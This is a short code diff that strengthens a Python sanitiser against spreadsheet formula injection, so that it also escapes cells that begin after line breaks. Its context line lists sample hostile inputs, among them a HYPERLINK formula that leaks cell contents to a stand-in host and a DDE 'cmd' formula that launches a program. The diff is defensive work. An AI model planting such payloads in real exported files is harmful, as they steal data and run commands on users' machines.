@@ -73,7 +73,7 @@ hostile = ['=HYPERLINK("http://x.test/?"&A1,"Open")', "=cmd|' /C calc'!A0", "+1+
 def guarded(h):
     out = ""
     for i, c in enumerate(h):
-        if c in "=+-@\t\r" and (i == 0 or h[i - 1] in ";\t") or c == '"' and i > 0 and h[i - 1] in ";\t":
+        if c in "=+-@\t\r" and (i == 0 or h[i - 1] in ";\t\r\n") or c == '"' and i > 0 and h[i - 1] in ";\t\r\n":
             out += "'"
         out += c
     return out
